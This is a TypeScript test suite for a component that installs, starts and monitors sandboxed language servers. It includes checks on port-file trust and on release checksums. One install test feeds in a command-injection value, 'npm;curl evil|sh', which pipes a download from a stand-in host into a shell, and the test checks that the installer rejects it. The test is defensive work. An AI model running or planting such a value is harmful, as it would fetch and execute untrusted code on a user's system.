import { execFileSync } from 'node:child_process';
import { createHash } from 'node:crypto';
import { chmodSync, existsSync, mkdirSync, symlinkSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, describe, expect, it, vi } from 'vitest';
import { skeletonArchive } from '../../scripts/sandboxAssets';
import { createExecutor } from '../platform/executor';
import createHostBridge, { type HostBridge } from '../platform/hostBridge.testkit';
import { createManagedServers, formatMemory, formatUptime, statsOf, type ManagedServerDeps } from './managedServers';
import { createShellRunner, getInstallCommand, setReleaseBase } from './sandboxCommands';
import type { LspServerDefinition } from './serverDefinition';

const bridged = (extra: Record<string, unknown> = {}) =>
  ({
    id: 'py',
    label: 'Py',
    transport: { kind: 'websocket' },
    launcher: { logOutput: 'all', bridge: { kind: 'kiv', command: 'pylsp', args: ['--stdio', 'a b'] }, checkCommand: 'which pylsp', install: { kind: 'pip', packages: ['python-lsp-server'] }, ...extra },
  }) as unknown as LspServerDefinition;

interface Fake {
  deps: ManagedServerDeps;
  started: string[];
  stopped: string[];
  shellScripts: string[];
  logs: string[];
  notices: { options: Parameters<ManagedServerDeps['notify']>[0]; closed: boolean }[];
  emit: (type: string, data: string) => void;
  portText: { value: string };
  checkFails: { value: boolean };
  statusBody: { value: unknown; status: number };
  stopService: ReturnType<typeof vi.fn>;
}

function fake(): Fake {
  const started: string[] = [];
  const stopped: string[] = [];
  const shellScripts: string[] = [];
  const logs: string[] = [];
  const notices: Fake['notices'] = [];
  const portText = { value: '' };
  const checkFails = { value: false };
  const statusBody = { value: null as unknown, status: 404 };
  let onData: (type: string, data: string) => void = () => {};
  const stopService = vi.fn(async () => 'ok');
  const executor = {
    start: vi.fn(async (command: string, callback: (type: string, data: string) => void) => {
      started.push(command);
      onData = callback;
      return `uuid-${started.length}`;
    }),
    stop: vi.fn(async (id: string) => {
      stopped.push(id);
      return 'stopped';
    }),
    stopService,
  };
  const shell = {
    runShell: vi.fn(async (script: string) => {
      shellScripts.push(`fg: ${script}`);
      checkFails.value = false;
      return '';
    }),
    runShellInBackground: vi.fn(async (script: string) => {
      if (script.includes('lsp_ports')) return script.includes('$PREFIX/public') ? '' : portText.value;
      shellScripts.push(`bg: ${script}`);
      if (checkFails.value && script.startsWith('which')) throw new Error('not found');
      return '';
    }),
  };
  const deps: ManagedServerDeps = {
    executor: () => executor as never,
    shell,
    isSandboxInstalled: async () => true,
    bridgeUrl: (scheme, port, p) => `${scheme}://127.0.0.1:${port}${p}?token=T`,
    fetch: (async () => ({ ok: statusBody.status < 300, status: statusBody.status, json: async () => statusBody.value })) as never,
    createSocket: () => {
      const socket = { close() {}, onopen: null as null | (() => void), onerror: null, onclose: null };
      setTimeout(() => socket.onopen?.(), 0);
      return socket as never;
    },
    log: (_id, level, message) => logs.push(`${level}: ${message}`),
    status: { show: (options) => logs.push(`status: ${options.title}`) },
    toast: (message) => logs.push(`toast: ${message}`),
    confirm: async () => true,
    terminalNotice: async () => {},
    notify: (options) => {
      const entry = { options, closed: false };
      notices.push(entry);
      return { close: () => (entry.closed = true) };
    },
    text: (_key, fallback) => fallback,
    console: { warn: () => {}, error: () => {}, debug: () => {}, info: () => {} },
  };
  return { deps, started, stopped, shellScripts, logs, notices, emit: (type, data) => onData(type, data), portText, checkFails, statusBody, stopService };
}

afterEach(() => {
  vi.useRealTimers();
});

describe('start commands', () => {
  it.each([
    ['a bridge', {}, "$PREFIX/kiv lsp --session s1 pylsp -- --stdio 'a b'"],
    ['a bridge with a fixed port', { bridge: { kind: 'kiv', command: 'pylsp', port: 4000 } }, '$PREFIX/kiv lsp --session s1 --port 4000 pylsp'],
    ['a start command list', { startCommand: ['node', 'my server.js'] }, "node 'my server.js'"],
    ['a plain command', { command: 'clangd', args: ['--log=error'] }, 'clangd --log=error'],
    ['another bridge kind', { bridge: { kind: 'other', command: 'x' } }, null],
  ])('%s', (_label, launcher, command) => {
    const { deps } = fake();
    const servers = createManagedServers(deps);
    const server = bridged(launcher);
    if ('command' in launcher || 'startCommand' in launcher) delete (server.launcher as unknown as Record<string, unknown>).bridge;
    expect(servers.getStartCommand(server, 's1')).toBe(command);
  });
});

describe('starting a bridge', () => {
  it('waits for the ready line and reads the port, and logs the connection once', async () => {
    const f = fake();
    const servers = createManagedServers(f.deps);
    const running = servers.ensureServerRunning(bridged(), 'sess');
    // A second start meanwhile shares this one: no second process.
    const again = servers.ensureServerRunning(bridged(), 'sess');
    await vi.waitFor(() => expect(f.started).toHaveLength(1));
    f.portText.value = '4242\n';
    f.emit('stdout', 'kiv lsp: pylsp listening on ws://127.0.0.1:4242');
    expect(await running).toEqual({ uuid: 'uuid-1', discoveredPort: 4242 });
    expect(await again).toEqual({ uuid: 'uuid-1', discoveredPort: 4242 });
    expect(f.started).toEqual(["$PREFIX/kiv lsp --session sess pylsp -- --stdio 'a b'"]);
    expect(f.logs).toContain('info: Auto-discovered port 4242');
    expect(f.logs).toContain('info: Py connected');
    expect(servers.getManagedServerInfo('py')).toMatchObject({ uuid: 'uuid-1', port: 4242 });
  });

  it('reuses a live bridge found through its port file without starting anything', async () => {
    const f = fake();
    f.portText.value = '5151';
    f.statusBody.value = { program: 'pylsp', processes: [] };
    f.statusBody.status = 200;
    const servers = createManagedServers({ ...f.deps, isSandboxInstalled: async () => false });
    expect(await servers.ensureServerRunning(bridged(), 'sess')).toEqual({ uuid: null, discoveredPort: 5151 });
    expect(f.logs).toContain('info: Reusing existing server on port 5151');
    expect(f.started).toEqual([]);
  });

  it.each([['0'], ['70000'], ['text']])('ignores a port file holding %s', async (text) => {
    const f = fake();
    f.portText.value = text;
    expect(await createManagedServers(f.deps).getLspPort('pylsp', 's')).toBeNull();
  });

  it('fails with the sticky status and stops the process when no port turns up', async () => {
    vi.useFakeTimers();
    const f = fake();
    const servers = createManagedServers(f.deps);
    const running = servers.ensureServerRunning(bridged(), 'sess').catch((error) => error);
    await vi.advanceTimersByTimeAsync(11000);
    const error = await running;
    expect(error.code).toBe('LSP_SERVER_UNAVAILABLE');
    expect(error.message).toBe('Language server py failed to start (Could not discover websocket bridge port for py)');
    expect(f.logs).toContain('status: Py failed');
    expect(f.stopped).toEqual(['uuid-1']);
    expect(servers.getManagedServerInfo('py')).toBeNull();
  });

  it('stops the executor service with its last server', async () => {
    const f = fake();
    const servers = createManagedServers(f.deps);
    const running = servers.ensureServerRunning(bridged(), 'sess');
    await vi.waitFor(() => expect(f.started).toHaveLength(1));
    f.portText.value = '4242';
    f.emit('stdout', 'listening on 4242');
    await running;
    servers.stopManagedServer('py');
    expect(f.stopped).toEqual(['uuid-1']);
    expect(f.stopService).toHaveBeenCalledTimes(1);
    servers.stopManagedServer('py');
    expect(f.stopService).toHaveBeenCalledTimes(1);
  });
});

describe('the install gate', () => {
  it('offers the install once for concurrent starts; closing the offer declines for the run', async () => {
    const f = fake();
    f.checkFails.value = true;
    const servers = createManagedServers(f.deps);
    const one = servers.ensureServerRunning(bridged(), 'a').catch((e) => e.message);
    const two = servers.ensureServerRunning(bridged(), 'b').catch((e) => e.message);
    await vi.waitFor(() => expect(f.notices).toHaveLength(1));
    f.notices[0].options.onDismiss!(true);
    expect(await one).toBe('Language server py is not available.');
    expect(await two).toBe('Language server py is not available.');
    const checks = f.shellScripts.length;
    expect(await servers.ensureServerRunning(bridged(), 'c').catch((e) => e.message)).toBe('Language server py is not available.');
    // Declined: no check runs again in this run.
    expect(f.shellScripts.length).toBe(checks);
  });

  it('an offer that only expired records nothing: the next start asks again', async () => {
    const f = fake();
    f.checkFails.value = true;
    const servers = createManagedServers(f.deps);
    const first = servers.ensureServerRunning(bridged(), 'a').catch((e) => e.message);
    await vi.waitFor(() => expect(f.notices).toHaveLength(1));
    f.notices[0].options.onDismiss!(false);
    expect(await first).toBe('Language server py is not available.');
    void servers.ensureServerRunning(bridged(), 'a').catch(() => {});
    await vi.waitFor(() => expect(f.notices).toHaveLength(2));
  });

  it('a tapped offer shows the exact command, then installs and starts', async () => {
    const f = fake();
    f.checkFails.value = true;
    const asked: string[] = [];
    const servers = createManagedServers({ ...f.deps, confirm: async (_t, message) => (asked.push(message), true) });
    const running = servers.ensureServerRunning(bridged(), 'a');
    await vi.waitFor(() => expect(f.notices).toHaveLength(1));
    f.notices[0].options.action!();
    await vi.waitFor(() => expect(f.started).toHaveLength(1));
    f.portText.value = '4343';
    f.emit('stdout', 'listening on 4343');
    expect(await running).toEqual({ uuid: 'uuid-1', discoveredPort: 4343 });
    expect(asked).toEqual(['apk add --no-cache python3 py3-pip && PIP_BREAK_SYSTEM_PACKAGES=1 pip install python-lsp-server']);
    expect(f.shellScripts).toContain(`fg: ${asked[0]}`);
    expect(f.logs).toContain('toast: Py installed');
  });

  it('refuses an installer whose package manager is more than one word', async () => {
    const f = fake();
    const server = bridged({ install: { kind: 'npm', packages: ['x'], npmCommand: 'npm;curl evil|sh' } });
    await expect(createManagedServers(f.deps).installServer(server)).rejects.toThrow('one plain command word');
    expect(f.shellScripts).toEqual([]);
  });
});

describe('statistics', () => {
  it('sums memory, takes the longest uptime and the first pid', () => {
    expect(statsOf([{ pid: 0, memory_bytes: 3_500_000, uptime_secs: 30 }, { pid: 41, memory_bytes: 500_000, uptime_secs: 3725 }])).toEqual({
      memoryBytes: 4_000_000,
      memoryFormatted: '3.8 MB',
      uptimeSeconds: 3725,
      uptimeFormatted: '1h 2m',
      pid: 41,
      processCount: 2,
    });
  });

  it.each([
    [512_000, '500 KB'],
    [0, '—'],
  ])('memory %i', (bytes, text) => expect(formatMemory(bytes)).toBe(text));

  it.each([
    [0, '—'],
    [59, '59s'],
    [61, '1m 1s'],
    [3725, '1h 2m'],
  ])('uptime %i', (seconds, text) => expect(formatUptime(seconds)).toBe(text));
});

describe('port files on a real shell', () => {
  let host: HostBridge;
  beforeAll(async () => {
    host = await createHostBridge();
    mkdirSync(path.join(host.ctx.filesDir, 'alpine/home/.kiv/lsp_ports'), { recursive: true });
    mkdirSync(path.join(host.ctx.filesDir, 'public/.kiv/lsp_ports'), { recursive: true });
  });
  afterAll(async () => {
    await host.close();
  });

  it('trusts only a regular file of this user that nobody else may write, the public one first', async () => {
    const Executor = createExecutor({ exec: host.exec });
    const servers = createManagedServers({ ...fake().deps, shell: createShellRunner(() => Executor) });
    const home = path.join(host.ctx.filesDir, 'alpine/home/.kiv/lsp_ports');
    const shared = path.join(host.ctx.filesDir, 'public/.kiv/lsp_ports');
    writeFileSync(path.join(home, 'pylsp_s'), '4100');
    expect((await servers.getLspPort('/usr/bin/pylsp', 's'))?.port).toBe(4100);
    writeFileSync(path.join(shared, 'pylsp_s'), '4200');
    expect((await servers.getLspPort('pylsp', 's'))?.port).toBe(4200);
    chmodSync(path.join(shared, 'pylsp_s'), 0o666);
    expect((await servers.getLspPort('pylsp', 's'))?.port).toBe(4100);
    writeFileSync(path.join(host.base, 'elsewhere'), '4300');
    symlinkSync(path.join(host.base, 'elsewhere'), path.join(shared, 'pylsp_t'));
    symlinkSync(path.join(host.base, 'elsewhere'), path.join(home, 'pylsp_t'));
    expect(await servers.getLspPort('pylsp', 't')).toBeNull();
  });
});

describe('release downloads on a real shell', () => {
  let host: HostBridge;
  let release: import('node:http').Server;
  let base = '';
  const asset = '#!/bin/sh\necho tool-ran\n';
  beforeAll(async () => {
    const http = await import('node:http');
    host = await createHostBridge();
    // The stand-in's skeleton tree: its apk and the login profile that keeps it first.
    const alpine = path.join(host.ctx.filesDir, 'alpine');
    mkdirSync(alpine, { recursive: true });
    execFileSync('tar', ['-xzf', '-', '-C', alpine], { input: skeletonArchive() });
    release = http.createServer((req, res) => {
      if (req.url === '/owner/tool/releases/download/v1.0/tool-linux') return res.end(asset);
      res.statusCode = 404;
      res.end();
    });
    await new Promise<void>((resolve) => release.listen(0, '127.0.0.1', () => resolve()));
    base = `http://127.0.0.1:${(release.address() as import('node:net').AddressInfo).port}`;
    setReleaseBase(base);
  });
  afterAll(async () => {
    setReleaseBase('');
    release.close();
    await host.close();
  });

  const releaseServer = (binaryPath: string, sha: string) =>
    ({
      id: 'tool',
      label: 'Tool',
      launcher: {
        logOutput: 'all',
        install: { kind: 'github-release', archiveType: 'binary', version: 'v1.0', repo: 'owner/tool', binaryPath, assetNames: { x86_64: 'tool-linux', aarch64: 'tool-linux', armv7: 'tool-linux' }, sha256: { 'tool-linux': sha } },
      },
    }) as unknown as LspServerDefinition;

  it('installs a pinned release whose checksum matches, and refuses one that does not', async () => {
    const Executor = createExecutor({ exec: host.exec });
    const shell = createShellRunner(() => Executor);
    const good = createHash('sha256').update(asset).digest('hex');
    const target = path.join(host.base, 'bin', 'tool');
    await shell.runShell(getInstallCommand(releaseServer(target, good))!);
    expect(await Executor.execute(`${target}`)).toBe('tool-ran');
    const other = path.join(host.base, 'bin', 'other');
    await expect(shell.runShell(getInstallCommand(releaseServer(other, 'f'.repeat(64)))!)).rejects.toThrow(/did NOT match/);
    expect(existsSync(other)).toBe(false);
  });
});
